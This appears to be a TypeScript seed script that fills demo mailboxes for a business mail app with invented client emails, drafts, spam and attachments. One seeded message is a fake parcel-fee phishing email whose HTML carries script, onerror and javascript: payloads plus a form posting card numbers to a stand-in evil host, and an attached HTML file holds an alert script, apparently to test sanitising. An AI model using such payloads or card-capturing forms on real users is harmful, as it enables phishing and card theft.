import type { Db, SeedContext } from '../../../db.ts';
import { demoPeople } from '../../../seedInfo.ts';
import { emlOf } from './emlText.ts';

// The demo mailboxes: Asha Rao's full one, Ravi Kumar's shared with her, none for Meera Iyer.

type Seeded = {
  folder: string;
  from: [string, string];
  subject: string;
  text?: string;
  html?: string;
  ago: number;
  seen?: boolean;
  starred?: boolean;
  category?: string;
  to?: string;
  cc?: string;
  thread?: string;
  labels?: string[];
  events?: unknown[];
  /** A delivery report, or one made from the seed's clock. */
  report?: object | ((now: number) => object);
  snooze?: string;
  archiveError?: string;
  files?: { name: string; type: string; body: string }[];
  atAhead?: number;
};

const MIN = 60_000;
const HOUR = 60 * MIN;
const DAY = 24 * HOUR;

const people: [string, string][] = [
  ['Priya Shah', 'priya@shahtextiles.example.test'],
  ['Vikram Mehta', 'vikram@mehta-logistics.example.test'],
  ['Anita Desai', 'anita@desaifoods.example.test'],
  ['Rahul Verma', 'rahul.verma@example.test'],
  ['Sunita Pillai', 'sunita@pillaiexports.example.test'],
  ['Arjun Nair', 'arjun@nairsteel.example.test'],
  ['Fatima Khan', 'fatima@khanandco.example.test'],
  ['Deepak Joshi', 'deepak@joshiprinters.example.test'],
];
const topics = [
  ['Order confirmation', 'Please find our confirmation for the order placed this week.'],
  ['Revised price list', 'Our revised price list applies from the first of next month.'],
  ['Delivery schedule', 'The consignment leaves our warehouse on Thursday morning.'],
  ['Payment received', 'We have received your payment, thank you.'],
  ['Meeting notes', 'Sharing the notes of our call; let me know if I missed anything.'],
  ['Quotation request', 'Could you send a quotation for 200 units at the earliest?'],
  ['GST invoice copy', 'Kindly share a copy of the GST invoice for our records.'],
  ['Samples dispatched', 'The samples you asked for were dispatched today by courier.'],
  ['Credit note', 'We have issued a credit note against the short supply.'],
  ['Festive greetings', 'Warm wishes to you and your team from all of us.'],
  ['Statement of account', 'Please check the attached statement and confirm the balance.'],
];

const hostile = `<html><head><meta http-equiv="refresh" content="0;url=https://evil.example.test/"><style>body{font-family:sans-serif;background:url(https://tracker.example.test/bg.png)}</style><script>window.top.__pwned = 'script';</script></head><body><h2>Your parcel is waiting</h2><p>Hello Asha, a parcel could not be delivered. Pay the small fee below.</p><p><img src="https://tracker.example.test/pixel.png" alt="Parcel picture" width="120" height="60"></p><img src="x" onerror="window.top.__pwned = 'onerror'"><form action="https://evil.example.test/steal" method="post"><input name="card" placeholder="Card number"><button type="submit">Pay the fee</button></form><p><a href="javascript:window.top.__pwned = 'link'">Track it here</a> or <a href="https://parcels.example.test/track">open the tracking page</a>.</p><object data="https://evil.example.test/x.swf"></object><iframe src="https://evil.example.test/"></iframe></body></html>`;

const pdf = `%PDF-1.4
1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj
2 0 obj << /Type /Pages /Kids [3 0 R] /Count 1 >> endobj
3 0 obj << /Type /Page /Parent 2 0 R /MediaBox [0 0 300 144] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >> endobj
4 0 obj << /Length 44 >> stream
BT /F1 18 Tf 20 70 Td (Invoice INV-2041) Tj ET
endstream endobj
5 0 obj << /Type /Font /Subtype /Type1 /BaseFont /Helvetica >> endobj
trailer << /Root 1 0 R >>
%%EOF
`;

function ownerMail(me: string): Seeded[] {
  const list: Seeded[] = [
    {
      folder: 'inbox',
      from: ['Parcel Desk', 'desk@parcel-notice.example.test'],
      subject: 'Your parcel is waiting',
      html: hostile,
      ago: 20 * MIN,
    },
    {
      folder: 'inbox',
      from: ['Priya Shah', 'priya@shahtextiles.example.test'],
      subject: 'Quarterly stock order',
      text: 'Hello Asha,\n\nHere is our order for the quarter. The invoice and the terms are attached.\n\nRegards,\nPriya',
      ago: 45 * MIN,
      thread: 'stock-q3',
      labels: ['Clients', 'Invoices'],
      starred: true,
      files: [
        { name: 'INV-2041.pdf', type: 'application/pdf', body: pdf },
        {
          name: 'terms.html',
          type: 'text/html',
          body: '<html><body><script>alert(1)</script><h1>Terms</h1><p>Payment within 30 days.</p></body></html>',
        },
      ],
    },
    {
      folder: 'inbox',
      from: ['Vikram Mehta', 'vikram@mehta-logistics.example.test'],
      subject: 'Re: Quarterly stock order',
      text: 'We can deliver the order in two lots: the first on Monday, the rest by Friday.',
      ago: 2 * HOUR,
      seen: true,
      thread: 'stock-q3',
    },
    {
      folder: 'inbox',
      from: ['Anita Desai', 'anita@desaifoods.example.test'],
      subject: 'Review of the supply terms',
      text: 'Let us meet to go over the supply terms for next year.',
      ago: 3 * HOUR,
      labels: ['Follow up'],
      events: [
        {
          title: 'Supply terms review',
          start: 'Friday 11:00',
          end: '12:00',
          where: 'Andheri office',
          organizer: 'anita@desaifoods.example.test',
          cancelled: false,
          can_answer: true,
        },
      ],
    },
    {
      folder: 'inbox',
      from: ['Mail Delivery System', 'mailer-daemon@demo.orvantis.test'],
      subject: 'Undelivered mail returned to sender',
      text: 'Your message could not be delivered to one or more recipients.',
      ago: 5 * HOUR,
      report: { bounce: { to: 'accounts@closedshop.example.test', why: 'The mailbox does not exist.' } },
    },
    {
      folder: 'inbox',
      from: ['Rahul Verma', 'rahul.verma@example.test'],
      subject: 'Plain text minutes',
      text: 'Minutes of the Monday call\n\n1. Stock count on the 5th.\n2. New price list from the 1st.\n3. Next call in two weeks.',
      ago: 7 * HOUR,
      seen: true,
    },
  ];
  for (let i = 0; list.length < 63; i++) {
    const who = people[i % people.length];
    const topic = topics[i % topics.length];
    list.push({
      folder: 'inbox',
      from: who,
      subject: `${topic[0]} #${101 + i}`,
      text: `Dear Asha,\n\n${topic[1]}\n\nRegards,\n${who[0]}`,
      ago: 8 * HOUR + i * 9 * HOUR,
      seen: i % 5 !== 0,
      labels: i % 7 === 0 ? ['Clients'] : i % 11 === 0 ? ['Invoices'] : [],
    });
  }
  const promo = (subject: string, ago: number): Seeded => ({
    folder: 'inbox',
    category: 'promotions',
    from: ['Office Mart', 'offers@officemart.example.test'],
    subject,
    html: `<p><b>${subject}</b></p><p>Paper, toner and files at festive prices this week only.</p>`,
    ago,
    seen: true,
  });
  const social = (subject: string, ago: number, seen: boolean): Seeded => ({
    folder: 'inbox',
    category: 'social',
    from: ['TradeCircle', 'notify@tradecircle.example.test'],
    subject,
    text: `${subject}. Open TradeCircle to see more.`,
    ago,
    seen,
  });
  list.push(
    promo('20% off office supplies', 4 * HOUR),
    promo('Toner bundle deal', 2 * DAY),
    promo('Your loyalty points', 6 * DAY),
    social('Deepak Joshi wants to connect', 6 * HOUR, false),
    social('3 people viewed your profile', DAY, false),
    social('New post in Textile traders', 3 * DAY, true),
  );
  list.push(
    {
      folder: 'sent',
      from: ['Asha Rao', me],
      to: 'priya@shahtextiles.example.test',
      subject: 'Re: Quarterly stock order',
      text: 'Thank you Priya, we confirm the order.',
      ago: 30 * MIN,
      seen: true,
      thread: 'stock-q3',
      report: (now: number) => ({
        receipt: true,
        read: [{ by: 'priya@shahtextiles.example.test', at: new Date(now - 10 * MIN).toISOString() }],
      }),
    },
    {
      folder: 'sent',
      from: ['Asha Rao', me],
      to: 'vikram@mehta-logistics.example.test',
      subject: 'Pick-up on Monday',
      text: 'Please pick up the cartons on Monday before noon.',
      ago: DAY,
      seen: true,
      report: { receipt: true, read: [] },
    },
    {
      folder: 'sent',
      from: ['Asha Rao', me],
      to: 'accounts@closedshop.example.test',
      subject: 'Pending invoice',
      text: 'A reminder of the pending invoice.',
      ago: 6 * HOUR,
      seen: true,
    },
    {
      folder: 'sent',
      from: ['Asha Rao', me],
      to: 'anita@desaifoods.example.test',
      cc: 'rahul.verma@example.test',
      subject: 'Supply terms',
      text: 'Attaching our draft of the supply terms.',
      ago: 2 * DAY,
      seen: true,
    },
    {
      folder: 'drafts',
      from: ['Asha Rao', me],
      to: 'sunita@pillaiexports.example.test',
      subject: 'Export documents',
      text: 'Sunita, the documents for',
      ago: 2 * HOUR,
      seen: true,
    },
    { folder: 'drafts', from: ['Asha Rao', me], to: '', subject: '', text: '', ago: DAY, seen: true },
    {
      folder: 'scheduled',
      from: ['Asha Rao', me],
      to: 'fatima@khanandco.example.test',
      subject: 'Monthly statement',
      text: 'Good morning Fatima, please find the statement for last month.',
      ago: 0,
      atAhead: DAY,
      seen: true,
    },
    {
      folder: 'snoozed',
      from: ['Arjun Nair', 'arjun@nairsteel.example.test'],
      subject: 'Steel rates for next quarter',
      text: 'Rates go up by 3% next quarter.',
      ago: 2 * DAY,
      seen: true,
      snooze: 'tomorrow',
    },
    {
      folder: 'archive',
      from: ['Sunita Pillai', 'sunita@pillaiexports.example.test'],
      subject: 'Shipping bill copy',
      text: 'The shipping bill copy for your records.',
      ago: 10 * DAY,
      seen: true,
    },
    {
      folder: 'archive',
      from: ['Deepak Joshi', 'deepak@joshiprinters.example.test'],
      subject: 'Old brochure files',
      text: '',
      ago: 40 * DAY,
      seen: true,
      archiveError: 'the file was removed from the Drive folder.',
    },
    {
      folder: 'archive',
      from: ['Fatima Khan', 'fatima@khanandco.example.test'],
      subject: 'Thank you',
      text: 'Thank you for the quick delivery.',
      ago: 12 * DAY,
      seen: true,
    },
    {
      folder: 'spam',
      from: ['Lottery Desk', 'win@lottery.example.test'],
      subject: 'You have won',
      text: 'Claim your prize now.',
      ago: 3 * HOUR,
    },
    {
      folder: 'spam',
      from: ['Crypto Gains', 'gains@crypto.example.test'],
      subject: 'Double your money',
      text: 'Guaranteed returns.',
      ago: 2 * DAY,
      seen: true,
    },
    {
      folder: 'trash',
      from: ['Old Vendor', 'sales@oldvendor.example.test'],
      subject: 'Catalogue 2025',
      text: 'Our old catalogue.',
      ago: 20 * DAY,
      seen: true,
    },
    {
      folder: 'trash',
      from: ['Rahul Verma', 'rahul.verma@example.test'],
      subject: 'Lunch?',
      text: 'Lunch on Friday?',
      ago: 15 * DAY,
      seen: true,
    },
  );
  return list;
}

function tomorrowNine(now: number): string {
  const d = new Date(now + DAY);
  const pad = (n: number) => String(n).padStart(2, '0');
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} 09:00`;
}

export function insertMessages(
  db: Db,
  boxId: number,
  list: Seeded[],
  now: number,
  labelIds: Map<string, number>,
) {
  const insert = db.prepare(
    `INSERT INTO mail_messages (box_id, folder, category, thread, from_name, from_email, to_text, cc_text, subject,
       html, body_text, at, seen, starred, snooze_until, events, report, archive_error, eml)
     VALUES (@box, @folder, @category, @thread, @from_name, @from_email, @to, @cc, @subject, @html, @text, @at,
       @seen, @starred, @snooze, @events, @report, @archive_error, @eml)`,
  );
  const tag = db.prepare('INSERT INTO mail_message_labels (message_id, label_id) VALUES (?, ?)');
  const file = db.prepare('INSERT INTO mail_files (message_id, name, type, body) VALUES (?, ?, ?, ?)');
  for (const m of list) {
    const at = m.atAhead ? now + m.atAhead : now - m.ago;
    const row = {
      box: boxId,
      folder: m.folder,
      category: m.category ?? 'primary',
      thread: m.thread ?? null,
      from_name: m.from[0],
      from_email: m.from[1],
      to: m.to ?? 'Asha Rao <owner@demo.orvantis.test>',
      cc: m.cc ?? '',
      subject: m.subject,
      html: m.html ?? null,
      text: m.html ? null : (m.text ?? ''),
      at,
      seen: m.seen ? 1 : 0,
      starred: m.starred ? 1 : 0,
      snooze: m.snooze ? tomorrowNine(now) : null,
      events: m.events ? JSON.stringify(m.events) : null,
      report: m.report ? JSON.stringify(typeof m.report === 'function' ? m.report(now) : m.report) : null,
      archive_error: m.archiveError ?? null,
    };
    const id = Number(
      insert.run({
        ...row,
        eml: emlOf({
          from_name: row.from_name,
          from_email: row.from_email,
          to_text: row.to,
          cc_text: row.cc,
          subject: row.subject,
          at,
          html: row.html,
          body_text: row.text,
        }),
      }).lastInsertRowid,
    );
    for (const name of m.labels ?? []) tag.run(id, labelIds.get(name));
    for (const f of m.files ?? []) file.run(id, f.name, f.type, Buffer.from(f.body));
  }
}

export function seedMail(db: Db, context: SeedContext): void {
  const owner = context.userId(demoPeople.owner.email);
  const staff = context.userId(demoPeople.staff.email);
  const org = db.prepare('SELECT org_id FROM users WHERE id = ?').get(owner) as { org_id: number };
  const box = db.prepare(
    'INSERT INTO mail_boxes (org_id, user_id, name, email, quota_total) VALUES (?, ?, ?, ?, ?)',
  );
  const mine = Number(
    box.run(org.org_id, owner, demoPeople.owner.name, demoPeople.owner.email, 1024 * 1048576).lastInsertRowid,
  );
  const ravi = Number(
    box.run(org.org_id, staff, demoPeople.staff.name, demoPeople.staff.email, 512 * 1048576).lastInsertRowid,
  );
  db.prepare('INSERT INTO mail_shares (box_id, user_id) VALUES (?, ?)').run(ravi, owner);
  const label = db.prepare('INSERT INTO mail_labels (box_id, name, color) VALUES (?, ?, ?)');
  const labelIds = new Map<string, number>([
    ['Clients', Number(label.run(mine, 'Clients', '#2563eb').lastInsertRowid)],
    ['Invoices', Number(label.run(mine, 'Invoices', '#16a34a').lastInsertRowid)],
    ['Follow up', Number(label.run(mine, 'Follow up', null).lastInsertRowid)],
  ]);
  insertMessages(db, mine, ownerMail(demoPeople.owner.email), context.now, labelIds);
  insertMessages(
    db,
    ravi,
    [
      {
        folder: 'inbox',
        from: ['Deepak Joshi', 'deepak@joshiprinters.example.test'],
        to: 'Ravi Kumar <staff@demo.orvantis.test>',
        subject: 'Clinic leaflets proof',
        text: 'The proof of the clinic leaflets is ready for your check.',
        ago: 3 * HOUR,
      },
      {
        folder: 'inbox',
        from: ['Anita Desai', 'anita@desaifoods.example.test'],
        to: 'Ravi Kumar <staff@demo.orvantis.test>',
        subject: 'Canteen supplies',
        text: 'Canteen supplies arrive on Wednesday.',
        ago: DAY,
        seen: true,
      },
    ],
    context.now,
    labelIds,
  );
  db.prepare('INSERT INTO mail_prefs (user_id, prefs) VALUES (?, ?)').run(
    owner,
    JSON.stringify({ categories: ['primary', 'promotions', 'social'] }),
  );
}
